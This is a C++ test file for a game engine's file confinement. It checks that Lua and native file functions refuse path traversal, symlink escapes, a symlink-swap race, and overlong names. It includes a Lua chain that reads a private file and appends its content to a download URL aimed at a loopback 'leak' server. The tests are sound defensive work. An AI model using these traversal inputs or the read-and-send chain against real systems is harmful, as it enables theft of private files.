// Every script function and native callback that takes a local name or a "file://" address, with
// each hostile name: an address outside the allowed folders, "../" climbing out, a dot folder beside
// the pack, a link inside the work folder leading out, a link swapped in after the check, a folder
// given as a file and a 4,096-byte name. Each is refused with one warning that names it and its
// failure value, and nothing outside is read, written or sent; the good name of each still works.
// Both bindings: Lua, and the native callbacks as plug-ins call them.
//
// The world: the work folder (a resource sandbox, with the client's cache folder "Cache" inside and
// two scenes), the pack's folder and the outside folder beside it, the client's cache and network
// managers, and a loopback HTTP server that would receive what leaks.
#include "EngineCore/Cache/CacheManager.h"
#include "EngineCore/HighLevel/AI/AIStack.h"
#include "EngineCore/HighLevel/Game/Game.h"
#include "EngineCore/HighLevel/Game/GamePlayer.h"
#include "EngineCore/HighLevel/Hud/HUDTree.h"
#include "EngineCore/HighLevel/Scene/Scene.h"
#include "EngineCore/HighLevel/Terrain/Terrain.h"
#include "EngineCore/Kernel/Kernel.h"
#include "EngineCore/LowLevel/Core/Buffer.h"
#include "EngineCore/LowLevel/Core/FileConfinement.h"
#include "EngineCore/LowLevel/Core/FileManager.h"
#include "EngineCore/LowLevel/Core/ResourceFactory.h"
#include "EngineCore/LowLevel/Graphics/GFXPixelMap.h"
#include "EngineCore/Network/Http/HTTPConnectionManager.h"
#include "EngineCore/Network/NetworkManager.h"
#include "support/HangBound.h"
#include "support/ImageFixtures.h"
#include "support/MovieFixtures.h"
#include "support/NativeCallHarness.h"
#include "support/ResourceSandbox.h"
#include "support/SceneFileWriter.h"
#include "support/TempTree.h"
#include "support/net/CacheClient.h"
#include "support/net/LoopbackHttpServer.h"

#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <map>
#include <memory>
#include <string>
#include <vector>

using namespace Corvane::EngineCore;
using Corvane::ClientCore::CacheManager;
using Corvane::ClientCore::NetworkManager;
using VelmoTest::NativeCallHarness;
using Arg = NativeCallHarness::Arg;
namespace fs = std::filesystem;

namespace {

const char kSecret[] = "SECRET-OUTSIDE";                           // in every file that must stay unread

// How an entry point takes its name
enum Form
{
    kRelative,                                                      // a local path as given
    kAddress,                                                       // a "file://" address (relative ones under the work folder)
    kCacheAddress,                                                  // a "file://" name of the cache's own files
    kCacheName,                                                     // a plain name the engine keeps in the cache (no path)
    kFolderPath,                                                    // a local path of a folder
    kTextureName,                                                   // a texture: "<pack part>/Resources/Textures/<rest>.<extension>" is read
};

enum Hostile : uint8_t { kOutside, kClimb, kDotBesidePack, kLinkOut, kSwappedLink, kFolder, kLong, kHostileCount };
const char *const aHostileNames[kHostileCount] = { "outside", "climb", "dot", "link", "swap", "folder", "long" };
constexpr uint8_t kAll = 0x7F;
constexpr uint8_t Only( std::initializer_list<Hostile> a ) { uint8_t m = 0; for (Hostile h : a) m |= uint8_t(1u << h); return m; }

// One argument of a call: the name, or a fixed value
struct A
{
    enum Kind { kName, kText, kNumber, kLive, kBuffer, kMovieComponent, kPixelMap } eKind;
    const char *pText   = "";
    float       fNumber = 0.0f;
    uint8_t     iLive   = 0;
};
A Name( )                   { return { A::kName }; }
A Text( const char *p )     { A a { A::kText }; a.pText = p; return a; }
A Number( float f )         { A a { A::kNumber }; a.fNumber = f; return a; }
A Live( uint8_t k )         { A a { A::kLive }; a.iLive = k; return a; }
A Bytes( )                  { return { A::kBuffer }; }
A Movie( )                  { return { A::kMovieComponent }; }
A PixelMap( )               { return { A::kPixelMap }; }

struct Row
{
    const char         *pFunction;                                  // "package.function"
    Form                eForm;
    const char         *pExtension;                                 // of the hostile names' files ("" for none)
    std::vector<A>      aArgs;
    const char         *pRefused;                                   // results of a refusal
    const char         *pGood;                                      // the good name
    const char         *pGoodResults;
    uint8_t             iHostile    = kAll;                         // the hostile names that apply (the rest name no file)
    bool                bLua        = true;
    const char         *pLateRefused = nullptr;                     // results of a link swapped in after the call's own check
    const char         *pBefore     = "";                           // Lua run first, in a call of its own
};

class ScriptFileConfinementTest : public ::testing::Test
{
protected:
    NativeCallHarness w;
    std::unique_ptr<VelmoTest::ResourceSandbox> pBox = std::make_unique<VelmoTest::ResourceSandbox>(Kernel::kModeClient);
    VelmoTest::TempTree oBeside;                                    // pack/ and outside/
    std::unique_ptr<NetworkManager> pNetwork;
    std::unique_ptr<CacheManager> pCache;
    VelmoTest::LoopbackHttpServer oServer;
    std::string W, C, P, O;                                         // work, cache, pack, outside folders
    Scene *pLevel = nullptr;
    HUDElement *pMovieComponent = nullptr;
    GFXPixelMap *pPixelMap = nullptr;
    char aBytes[64] = "ABC";

    struct Swap { std::string sFolder, sTarget; bool bDone = false; };
    Swap aSwaps[2];

    void SetUp( ) override
    {
        W = pBox->Tree().Root();
        C = W + "/Cache";
        P = oBeside.AddFolder("pack");
        O = oBeside.AddFolder("outside");
        for (const char *e : { "txt", "xml", "ogg", "zvk", "bin", "tga" })
        {
            const std::string x = std::string(".") + e;
            oBeside.AddFile("outside/secret" + x, kSecret);
            oBeside.AddFile("pack/.hidden/secret" + x, kSecret);
            pBox->Tree().AddFolder("folder" + x);
            pBox->Tree().AddFolder("Cache/folder" + x);
        }
        pBox->Tree().AddFile("good.txt", "GOOD");
        pBox->Tree().AddFile("good.zvk", "GOOD");
        pBox->Tree().AddFile("good.bin", "GOOD");
        pBox->Tree().AddFile("sub/deep.txt", "GOOD");
        pBox->Tree().AddFile("good.ogg", VelmoTest::MakeMovie(VelmoTest::MovieFixture()));
        pBox->Tree().AddFile("Cache/good.bin", "ZEC2GOOD");
        pBox->Tree().AddFolder("terrain");
        // Textures of brushes: the good one, secrets outside and beside the pack, a folder in place
        // of the compressed form
        const VelmoTest::ImageBytes aTGA = VelmoTest::MakeTGA(1, 1, 32, { 1, 2, 3, 4 }, false, false);
        pBox->Tree().AddFile("Resources/Textures/good.tga", std::string(aTGA.begin(), aTGA.end()));
        pBox->Tree().AddFolder("Resources/Textures/folder.ddz");
        oBeside.AddFile("outside/Resources/Textures/secret.tga", kSecret);
        oBeside.AddFile("pack/.hidden/Resources/Textures/secret.tga", kSecret);
        pPixelMap = static_cast<GFXPixelMap *>(Resource::GetFactory()->CreatePersistantResource(Resource::kTypePixelMap, String("Brushes")));
        ASSERT_NE(pPixelMap, nullptr);
        fs::create_directory_symlink(O, W + "/link-out");
        fs::create_directory_symlink(O, C + "/link-out");
        aSwaps[0] = { W + "/swap", O };
        aSwaps[1] = { C + "/swap", O };

        // The scenes: "Level" has a terrain whose data address the scene changes may set
        const std::string sScene = VelmoTest::SceneFileWriter::File(42, VelmoTest::SceneFileWriter::Values()).String();
        pBox->Tree().AddFile("Scenes/Level.scn", sScene);
        pBox->Tree().AddFile("Scenes/Other.scn", sScene);
        for (const char *p : { "Level", "Other" }) w.pGame->AddReferencedScene(String(p), 0);
        ASSERT_EQ(w.Call("return user.setScene(__handle(3), 'Level')"), "<h:4>");
        pLevel = w.pGame->GetReferencedScene(String("Level"));
        ASSERT_TRUE(pLevel != nullptr && pLevel->CreateTerrain());

        Kernel &k = *Kernel::GetInstance();
        VelmoTest::StartCacheClient(k, pNetwork, pCache);
        FileConfinement::SetPackFolder(String(P.c_str()));
        k.SetPackLaunchCallback([]( const String &, const String &, void * ) { return true; }, nullptr);
        ASSERT_TRUE(oServer.Start());
        VelmoTest::LoopbackHttpServer::Route oGood;
        oGood.sBody = "GOOD";
        oServer.SetRoute("/good.bin", oGood);

        // What the good names of some rows need: complete cache entries to send and to query, a
        // movie component
        ASSERT_EQ(w.Call("cache.addFile('sent.bin', 'good.bin') hud.newComponent(__handle(3), 7, 'movie') return cache.getFileStatus('sent.bin')"), "1");
        Buffer oInstalled;
        oInstalled.AddData(4, "GOOD");
        ASSERT_TRUE(pCache->CreateFile(FileConfinement::ToAddress(String((C + "/installed.bin").c_str())), oInstalled));
        pMovieComponent = w.pUser->GetHUDTree()->GetElementFromTag("movie");
        ASSERT_NE(pMovieComponent, nullptr);
        FileConfinement::SetCheckedHook(SwapIn, this);
        TakeWarnings();
    }
    void TearDown( ) override
    {
        FileConfinement::SetCheckedHook(nullptr, nullptr);
        Kernel::GetInstance()->SetPackLaunchCallback(nullptr, nullptr);
        FileConfinement::SetPackFolder(String());
        w.pGame->StopOverlayMovie();
        if (pPixelMap) pPixelMap->Release();
        pCache.reset();
        pNetwork.reset();
        oServer.Stop();
    }

    // The race: a folder the check passed through becomes a link leading out before the open
    static void SwapIn( const char *pResolved, void *pUser )
    {
        for (Swap &s : static_cast<ScriptFileConfinementTest *>(pUser)->aSwaps)
        {
            const std::string sPath(pResolved);
            if (s.bDone || (sPath != s.sFolder && sPath.rfind(s.sFolder + "/", 0) != 0)) continue;
            std::error_code e;
            fs::remove_all(s.sFolder, e);
            fs::create_directory_symlink(s.sTarget, s.sFolder, e);
            s.bDone = true;
        }
    }
    void ResetSwaps( )
    {
        for (Swap &s : aSwaps)
        {
            std::error_code e;
            fs::remove_all(s.sFolder, e);
            fs::create_directories(s.sFolder, e);
            for (const char *x : { "txt", "xml", "ogg", "zvk", "bin", "tga" }) std::ofstream(s.sFolder + "/secret." + x) << "DECOY";
            fs::create_directories(s.sFolder + "/Resources/Textures", e);
            std::ofstream(s.sFolder + "/Resources/Textures/secret.tga") << "DECOY";
            s.bDone = false;
        }
    }

    std::string HostileName( Form eForm, Hostile h, const std::string &sExtension ) const
    {
        const std::string x = sExtension.empty() ? "" : "." + sExtension;
        const std::string sClimb = fs::relative(O, W).string();                 // "../<tree>/outside"
        const std::string sLong(4096 - (eForm == kAddress || eForm == kCacheAddress ? 7 : 0) - x.size(), 'a');
        switch (eForm)
        {
        case kRelative:
        case kCacheName:
            switch (h)
            {
            case kOutside:          return "file://" + O + "/secret" + x;
            case kClimb:            return sClimb + "/secret" + x;
            case kDotBesidePack:    return ".hidden/secret" + x;
            case kLinkOut:          return "link-out/secret" + x;
            case kSwappedLink:      return "swap/secret" + x;
            case kFolder:           return "folder" + x;
            default:                return sLong + x;
            }
        case kAddress:
            switch (h)
            {
            case kOutside:          return "file://" + O + "/secret" + x;
            case kClimb:            return "file://" + sClimb + "/secret" + x;
            case kDotBesidePack:    return "file://" + P + "/.hidden/secret" + x;
            case kLinkOut:          return "file://link-out/secret" + x;
            case kSwappedLink:      return "file://swap/secret" + x;
            case kFolder:           return "file://folder" + x;
            default:                return "file://" + sLong + x;
            }
        case kTextureName:
            switch (h)
            {
            case kOutside:          return O + "/secret";
            case kClimb:            return sClimb + "/secret";
            case kDotBesidePack:    return ".hidden/secret";
            case kLinkOut:          return "link-out/secret";
            case kSwappedLink:      return "swap/secret";
            case kFolder:           return "folder";                        // a folder in place of the compressed form
            default:                return sLong;
            }
        case kFolderPath:
            switch (h)
            {
            case kOutside:          return O;
            case kClimb:            return sClimb;
            case kDotBesidePack:    return ".hidden";
            case kLinkOut:          return "link-out";
            case kSwappedLink:      return "swap";
            case kFolder:           return "good.txt";                      // a file given as a folder
            default:                return sLong;
            }
        default:
            switch (h)
            {
            case kOutside:          return "file://" + O + "/secret" + x;
            case kClimb:            return "file://" + C + "/../" + sClimb + "/secret" + x;
            case kDotBesidePack:    return "file://" + P + "/.hidden/secret" + x;
            case kLinkOut:          return "file://" + C + "/link-out/secret" + x;
            case kSwappedLink:      return "file://" + C + "/swap/secret" + x;
            case kFolder:           return "file://" + C + "/folder" + x;
            default:                return "file://" + sLong + x;
            }
        }
    }

    std::string Expand( const char *p ) const
    {
        std::string s(p);
        for (const auto &[sKey, sValue] : { std::pair<std::string, std::string>{ "{C}", C }, { "{URL}", oServer.GetURL("/good.bin") } })
            for (size_t i; (i = s.find(sKey)) != std::string::npos; ) s.replace(i, sKey.size(), sValue);
        return s;
    }

    std::string Lua( const Row &r, const std::string &sName ) const
    {
        std::string s = "return " + std::string(r.pFunction) + "(";
        for (size_t i = 0; i < r.aArgs.size(); ++i)
        {
            const A &a = r.aArgs[i];
            if (i) s += ", ";
            switch (a.eKind)
            {
            case A::kName:              s += "[==[" + sName + "]==]"; break;
            case A::kText:              s += "[==[" + Expand(a.pText) + "]==]"; break;
            case A::kNumber:            s += std::to_string(a.fNumber); break;
            case A::kLive:              s += "__handle(" + std::to_string(a.iLive) + ")"; break;
            case A::kMovieComponent:    s += "hud.getComponent(__handle(3), 'movie')"; break;
            case A::kPixelMap:          s += "pixelmap.getResourceHandle('Brushes')"; break;
            default:                    s += "nil"; break;
            }
        }
        return s + ")";
    }

    std::string Native( const Row &r, const std::string &sName, std::vector<std::string> &aKeep )
    {
        aKeep.reserve(r.aArgs.size() + 1);
        std::vector<Arg> a;
        for (const A &x : r.aArgs)
        {
            switch (x.eKind)
            {
            case A::kName:              aKeep.push_back(sName); a.push_back(Arg::Text(aKeep.back().c_str())); break;
            case A::kText:              aKeep.push_back(Expand(x.pText)); a.push_back(Arg::Text(aKeep.back().c_str())); break;
            case A::kNumber:            a.push_back(Arg::Number(x.fNumber)); break;
            case A::kLive:              a.push_back(Arg::Live(x.iLive)); break;
            case A::kBuffer:            a.push_back(Arg::Handle(reinterpret_cast<uintptr_t>(aBytes))); break;
            case A::kMovieComponent:    a.push_back(Arg::Target(AIStack::kHandleHUDComponent, pMovieComponent)); break;
            case A::kPixelMap:          a.push_back(Arg::Target(AIStack::kHandlePixelMap, pPixelMap)); break;
            }
        }
        return w.CallNative(r.pFunction, a).sResults;
    }

    // Every file beside the work folder, with its bytes (links by their target)
    std::map<std::string, std::string> Outside( ) const
    {
        std::map<std::string, std::string> m;
        for (const fs::directory_entry &e : fs::recursive_directory_iterator(oBeside.Root()))
        {
            if (e.is_symlink()) m[e.path().string()] = "-> " + fs::read_symlink(e.path()).string();
            else if (e.is_regular_file())
            {
                std::ifstream f(e.path(), std::ios::binary);
                m[e.path().string()] = std::string(std::istreambuf_iterator<char>(f), std::istreambuf_iterator<char>());
            }
            else m[e.path().string()] = "<folder>";
        }
        return m;
    }
    // Whether a file the engine wrote in the work folder holds what must stay unread
    bool SecretInTheWorkFolder( ) const
    {
        for (auto it = fs::recursive_directory_iterator(W, fs::directory_options::none); it != fs::recursive_directory_iterator(); ++it)
        {
            if (it->is_symlink()) { it.disable_recursion_pending(); continue; }
            if (!it->is_regular_file()) continue;
            std::ifstream f(it->path(), std::ios::binary);
            if (std::string(std::istreambuf_iterator<char>(f), std::istreambuf_iterator<char>()).find(kSecret) != std::string::npos) return true;
        }
        return false;
    }
    // The warnings since the last take (the sandbox collects them while it lives), but the scene
    // rows' note that their scene, kept loaded with its terrain, is loaded already
    static std::vector<std::string> TakeWarnings( )
    {
        std::vector<std::string> a;
        for (const std::string &s : VelmoTest::ResourceSandbox::aWarnings) if (s != "Scene already loaded...") a.push_back(s);
        VelmoTest::ResourceSandbox::aWarnings.clear();
        return a;
    }
    void Pump( )
    {
        for (int i = 0; i < 20; ++i)
        {
            pNetwork->GetHTTPConnectionManager()->Update();
            Kernel::GetInstance()->pFileManager->Update();
        }
    }

    // Until every request a good name started has ended: a download still on its way would reach
    // the server during the next row's hostile names
    void Settle( )
    {
        auto *m = pNetwork->GetHTTPConnectionManager();
        for (const auto tEnd = VelmoTest::HangDeadline(); (m->GetQueuedCount() != 0 || m->GetOccupiedChannelCount() != 0) && std::chrono::steady_clock::now() < tEnd; )
        {
            m->WaitForResults(10);
            Pump();
        }
        ASSERT_EQ(m->GetQueuedCount() + m->GetOccupiedChannelCount(), 0u);
    }
};

const std::vector<Row> &Rows( )
{
    static const std::vector<Row> a = {
        // Package cache: local sources, the cache's own "file://" files, local reads, copies sent
        { "cache.addFile",              kRelative,      "bin", { Text("src.bin"), Name() },         "",         "good.bin",         "" },
        { "cache.addStreamFile",        kRelative,      "bin", { Text("srcs.bin"), Name() },        "",         "good.bin",         "" },
        { "cache.addFile",              kCacheAddress,  "bin", { Name(), Text("{URL}") },           "",         "file://{C}/dl.bin", "" },
        { "cache.getFileStatus",        kCacheAddress,  "bin", { Name() },                          "-1",       "file://{C}/installed.bin", "1" },
        { "cache.getFileContentAsString", kRelative,    "txt", { Name() },                          "\"\"",     "good.txt",         "\"GOOD\"" },
        { "cache.copyFileContent",      kRelative,      "txt", { Name(), Bytes(), Number(64) },     "false",    "good.txt",         "true", kAll, false },
        { "cache.getFileProperty",      kRelative,      "txt", { Name(), Number(6) },               "nil",      "good.txt",         "4" },
        { "cache.sendFile",             kAddress,       "bin", { Text("sent.bin"), Name() },        "false",    "file://copies/good.bin", "true" },
        { "cache.createFile",           kCacheAddress,  "bin", { Name(), Bytes(), Number(3) },      "false",    "file://{C}/made.bin", "true", kAll, false },
        { "cache.removeFile",           kCacheAddress,  "bin", { Name() },                          "",         "file://{C}/good.bin", "" },
        { "cache.cancelFileReceiving",  kCacheAddress,  "bin", { Name() },                          "",         "file://{C}/good.bin", "" },
        // Package system: listings, free space, packs
        { "system.findFiles",           kFolderPath,    "",    { Live(8), Name(), Text("*") },      "false",    "sub",              "true" },
        { "system.findDirectories",     kFolderPath,    "",    { Live(8), Name() },                 "false",    ".",                "true" },
        { "system.getDirectoryFreeSpace", kFolderPath,  "",    { Name() },                          "nil",      "sub",              "<number>" },
        { "system.install",             kRelative,      "zvk", { Name() },                          "",         "good.zvk",         "" },
        { "system.isInstalled",         kAddress,       "zvk", { Name() },                          "false",    "file://{C}/installed.bin", "true" },
        // A refused address is no pack that may come: -1, never a pending 0
        { "system.getInstallationStatus", kAddress,     "zvk", { Name() },                          "-1",       "file://{C}/installed.bin", "1", kAll, true, "-1" },
        { "system.launch",              kRelative,      "zvk", { Name(), Text("") },                "false",    "good.zvk",         "true" },
        // Package xml: documents sent to and received from local addresses
        { "xml.send",                   kAddress,       "xml", { Live(12), Name() },                "false",    "file://copies/doc.xml", "true" },
        { "xml.receive",                kRelative,      "xml", { Live(12), Name() },                "false",    "good.txt",         "true", kAll, true, "true" },
        // Scene changes with a terrain data address (a folder): the address is refused, the change stands
        { "user.setScene",              kAddress,       "",    { Live(3), Text("Level"), Name() },  "<h:4>",    "file://terrain",   "<h:4>",
          Only({ kOutside, kClimb, kDotBesidePack, kLinkOut, kLong }), true, nullptr, "user.setScene(__handle(3), 'Other')" },
        { "application.setCurrentUserScene", kAddress,  "",    { Text("Level"), Name() },           "true",     "file://terrain",   "true",
          Only({ kOutside, kClimb, kDotBesidePack, kLinkOut, kLong }), true, nullptr, "application.setCurrentUserScene('Other')" },
        // Movies from local files
        { "application.playOverlayExternalMovie", kRelative, "ogg", { Name() },                     "false",    "good.ogg",         "true" },
        { "hud.setMovieExternalClip",   kRelative,      "ogg", { Movie(), Name() },                 "false",    "good.ogg",         "true" },
        // Names the engine keeps in the cache (plain names, never a path)
        { "microphone.startRecordingAsMusic", kCacheName, "",  { Name() },                          "false",    "take",             "true",
          Only({ kOutside, kClimb, kDotBesidePack, kLinkOut, kSwappedLink, kLong }), true, nullptr, "microphone.stopRecording()" },
        // Brushes from texture files (the compressed form first, then each image form)
        { "pixelmap.createBrushFromTexture", kTextureName, "", { PixelMap(), Text("b"), Name() },  "false",    "good",             "true" },
    };
    return a;
}

} // namespace

TEST_F(ScriptFileConfinementTest, HostileNamesAreRefusedAndGoodNamesWork)
{
    for (const Row &r : Rows())
    {
        for (int iBinding = 0; iBinding < 2; ++iBinding)
        {
            const bool bLua = iBinding == 0;
            if (bLua && !r.bLua) continue;
            // The hostile names: refused once, by name, with nothing read, written or sent
            for (uint8_t h = 0; h < kHostileCount; ++h)
            {
                if (!(r.iHostile & (1u << h))) continue;
                const std::string sName = HostileName(r.eForm, Hostile(h), r.pExtension);
                SCOPED_TRACE(std::string(r.pFunction) + (bLua ? " (Lua) " : " (native) ") + aHostileNames[h] + " " + sName.substr(0, 120));
                ResetSwaps();
                if (r.pBefore[0]) { ASSERT_EQ(w.Call(r.pBefore).rfind("error", 0), std::string::npos); }
                if (pLevel->GetTerrain()) pLevel->GetTerrain()->SetDatasURL(String("old"));
                const std::map<std::string, std::string> oBefore = Outside();
                const size_t nRequests = oServer.GetRecords().size();
                TakeWarnings();
                std::vector<std::string> aKeep;
                const std::string sResults = bLua ? w.Call(Lua(r, sName)) : Native(r, sName, aKeep);
                const bool bLate = h == kSwappedLink;
                EXPECT_EQ(sResults, bLate && r.pLateRefused ? r.pLateRefused : r.pRefused);
                Pump();
                const std::vector<std::string> aLog = TakeWarnings();
                ASSERT_EQ(aLog.size(), 1u) << ::testing::PrintToString(aLog);
                EXPECT_NE(aLog[0].find(sName.substr(0, 60)), std::string::npos) << aLog[0];
                EXPECT_EQ(oServer.GetRecords().size(), nRequests);
                EXPECT_TRUE(Outside() == oBefore);
                EXPECT_FALSE(SecretInTheWorkFolder());
                EXPECT_EQ(sResults.find(kSecret), std::string::npos);
                if (pLevel->GetTerrain()) { EXPECT_STREQ(pLevel->GetTerrain()->GetDatasURL().GetSafeBuffer(), "old/"); }
            }
            // The good name
            SCOPED_TRACE(std::string(r.pFunction) + (bLua ? " (Lua) good " : " (native) good ") + r.pGood);
            ResetSwaps();
            pBox->Tree().AddFile("Cache/good.bin", "ZEC2GOOD");
            if (r.pBefore[0]) { ASSERT_EQ(w.Call(r.pBefore).rfind("error", 0), std::string::npos); }
            TakeWarnings();
            std::vector<std::string> aKeep;
            const std::string sGood = Expand(r.pGood);
            const std::string sResults = bLua ? w.Call(Lua(r, sGood)) : Native(r, sGood, aKeep);
            if (std::string(r.pGoodResults) == "<number>") { EXPECT_GT(std::atof(sResults.c_str()), 0.0) << sResults; }
            else { EXPECT_EQ(sResults, r.pGoodResults); }
            Pump();
            Settle();
            EXPECT_EQ(TakeWarnings(), std::vector<std::string>{ });
            if (std::string(r.pGood) == "file://terrain") { EXPECT_STREQ(pLevel->GetTerrain()->GetDatasURL().GetSafeBuffer(), "file://terrain/"); }
            w.pGame->StopOverlayMovie();
        }
    }
    // What the good names made
    EXPECT_EQ(pBox->Tree().Read("copies/good.bin"), "GOOD");
    EXPECT_NE(pBox->Tree().Read("copies/doc.xml"), "");
}

// The exfiltration of the report: a status query of a private file's address, its content read
// back, and a download whose address carries it to a server. Nothing of the file reaches the server.
TEST_F(ScriptFileConfinementTest, APrivateFileCannotBeReadAndSent)
{
    const std::string sAddress = "file://" + O + "/secret.txt";
    TakeWarnings();
    const std::string s = w.Call("local n = [==[" + sAddress + "]==] local s = cache.getFileStatus(n) local t = cache.getFileContentAsString(n) "
                                 "cache.addFile('x.bin', '" + oServer.GetURL("/leak?d=") + "' .. t) return s, t");
    EXPECT_EQ(s, "-1, \"\"");
    // The download of the address reaches the server (recorded once its connection ended)
    for (const auto tEnd = VelmoTest::HangDeadline(); oServer.GetRecords().empty() && std::chrono::steady_clock::now() < tEnd; )
    {
        pNetwork->GetHTTPConnectionManager()->WaitForResults(10);
        Pump();
    }
    for (const VelmoTest::LoopbackHttpServer::Record &o : oServer.GetRecords()) EXPECT_EQ(o.sRequest.find(kSecret), std::string::npos);
    // The two refusals; the download of the empty address may also have ended (the server has no
    // such file) by now, with its own warnings (the Part's line and the one with the reason)
    std::vector<std::string> aRefusals;
    for (const std::string &sLine : TakeWarnings())
    {
        EXPECT_EQ(sLine.find(kSecret), std::string::npos) << sLine;
        if (sLine.find("is outside the allowed folders") != std::string::npos) aRefusals.push_back(sLine);
        else { EXPECT_TRUE(sLine.find("/leak?d= failed") != std::string::npos || sLine.find("/leak?d=: the server answered with status 404") != std::string::npos) << sLine; }
    }
    ASSERT_EQ(aRefusals.size(), 2u) << ::testing::PrintToString(aRefusals);
    for (const std::string &sLine : aRefusals) EXPECT_NE(sLine.find(sAddress + "' is outside the allowed folders"), std::string::npos) << sLine;
}
